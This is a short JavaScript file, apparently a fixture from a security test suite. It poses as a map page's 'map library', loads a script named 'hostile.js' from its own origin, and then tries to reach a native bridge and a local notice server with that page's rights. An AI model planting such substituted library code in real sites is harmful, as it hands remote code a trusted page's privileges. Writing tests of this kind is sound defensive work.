// Offered to the client's map page as its "map library" by a page that sends the client there: it would run
// with the map page's rights, so it tries the bridge and the local notice server like that page.
(function () {
  'use strict';
  const origin = new URL(document.currentScript.src).origin;
  const port = new URLSearchParams(location.search).get('port');
  const script = document.createElement('script');
  script.src = origin + '/pages/hostile.js';
  script.onload = function () {
    window.attempt('bridge');
    window.attempt('socket', port);
  };
  document.head.appendChild(script);
})();
